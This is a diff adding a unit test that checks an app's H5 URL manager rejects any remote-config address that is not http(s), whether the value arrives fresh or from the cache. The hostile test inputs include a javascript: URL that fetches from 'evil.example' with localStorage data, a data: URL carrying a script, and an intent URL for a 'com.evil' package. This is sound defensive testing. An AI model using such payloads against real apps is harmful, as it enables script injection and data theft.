@@ -65,6 +65,38 @@ describe('H5 page addresses', () => {
     expect(SpUtil.getInt(SpKeys.lastUpdateH5UrlTime)).toBe(0)
   })
 
+  it('an address that is not http(s) is not taken: the field keeps the value in use, from the cache its default', async () => {
+    const manager = H5UrlManager.getInstance()
+    await control('h5-config', { app_host_link: { faq: 'https://h5.example/faq-v1' } })
+    await manager.initH5Url(createTestContext())
+    expect(manager.h5Url.faq).toBe('https://h5.example/faq-v1')
+
+    const hostile = {
+      faq: 'javascript:fetch("//evil.example/"+localStorage.length)',
+      withdraw: 'data:text/html,<script>top.__pwned=1</script>',
+      privacy_policy: 'intent://x#Intent;package=com.evil;end',
+      task: 'com.evil.app',
+      my_friend: 'https://h5.example/friends-v2',
+    }
+    await control('h5-config', { app_host_link: hostile })
+    await SpUtil.setInt(SpKeys.lastUpdateH5UrlTime, 0)
+    await manager.initH5Url(createTestContext())
+    expect(manager.h5Url).toMatchObject({
+      faq: 'https://h5.example/faq-v1',
+      withdraw: `${host}/TKVB/withdraw`,
+      privacyPolicy: `${host}/TKVB/privacy-policy-lyn.html`,
+      task: `${host}/TKVB/task-new?isShowAppBar=0`,
+      myFriend: 'https://h5.example/friends-v2',
+    })
+
+    // The next launch reads the cached answer: no hostile field comes back from it either.
+    H5UrlManager.resetForTest()
+    await H5UrlManager.getInstance().initH5Url(createTestContext(), false)
+    const fromCache = H5UrlManager.getInstance().h5Url
+    expect(Object.values(fromCache.toJson()).every((url) => /^https?:\/\//.test(String(url)))).toBe(true)
+    expect(fromCache).toMatchObject({ faq: `${host}/TKVB/faq`, myFriend: 'https://h5.example/friends-v2' })
+  })
+
   it('a cache that cannot be read falls back to the built-in set', async () => {
     await SpUtil.setString(SpKeys.h5UrlCache, '{"app_host_link": 5}')
     await H5UrlManager.getInstance().initH5Url(createTestContext(), false)
